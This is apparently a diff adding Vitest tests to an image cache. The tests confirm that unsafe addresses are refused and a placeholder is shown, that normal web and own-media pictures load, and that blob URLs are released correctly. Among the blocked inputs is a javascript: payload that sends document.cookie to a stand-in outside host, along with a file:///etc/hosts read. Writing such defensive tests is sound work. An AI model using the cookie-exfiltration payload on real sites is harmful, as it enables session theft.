@@ -70,4 +70,52 @@ describe("DeviceImageCache", () => {
     await images.lookup("https://x.test/a.png");
     expect(fetchPicture).toHaveBeenCalledTimes(2);
   });
+
+  it.each([
+    "javascript:fetch('https://out.test/'+document.cookie)",
+    " javascript:alert(1)",
+    "file:///etc/hosts",
+    "intent://scan/#Intent;end",
+    "//out.test/a.png",
+    "content://media/1",
+    "/api/user/profile",
+  ])("never fetches %s, showing the no-image picture instead", async (address) => {
+    const fetchPicture = vi.fn(async (_url: RequestInfo | URL) => picture());
+    const images = new DeviceImageCache(fetchPicture, undefined, "https://app.test/no_image.svg");
+    expect(await images.lookup(address)).toEqual({ kind: "source", src: "blob:test/1" });
+    expect(fetchPicture.mock.calls.map(([url]) => url)).toEqual(["https://app.test/no_image.svg"]);
+  });
+
+  it("fetches web pictures and our own media", async () => {
+    const fetchPicture = vi.fn(async (_url: RequestInfo | URL) => picture());
+    const images = new DeviceImageCache(fetchPicture, undefined, "https://app.test/no_image.svg");
+    await images.lookup("HTTPS://x.test/a.png");
+    await images.lookup("http://x.test/b.png");
+    await images.lookup("/media/logo_service.svg");
+    expect(fetchPicture.mock.calls.map(([url]) => url)).toEqual([
+      "HTTPS://x.test/a.png",
+      "http://x.test/b.png",
+      "/media/logo_service.svg",
+    ]);
+  });
+
+  it("lets go of a picture pushed out of memory only once nothing shows it", async () => {
+    const revoked: string[] = [];
+    vi.spyOn(URL, "revokeObjectURL").mockImplementation((url) => revoked.push(url));
+    const images = new DeviceImageCache(async () => picture(), undefined);
+    const shown = await images.lookup("https://x.test/0.png");
+    const notShown = await images.lookup("https://x.test/1.png");
+    if (shown.kind !== "source" || notShown.kind !== "source") throw new Error("no picture");
+    const releaseFirst = images.hold(shown.src);
+    const releaseSecond = images.hold(shown.src);
+    for (let index = 2; index <= 201; index++) await images.lookup(`https://x.test/${index}.png`);
+    await Promise.resolve();
+    // Both fell out of memory; only the one on no screen is gone.
+    expect(revoked).toEqual([notShown.src]);
+    releaseFirst();
+    releaseFirst();
+    expect(revoked).toEqual([notShown.src]);
+    releaseSecond();
+    expect(revoked).toEqual([notShown.src, shown.src]);
+  });
 });
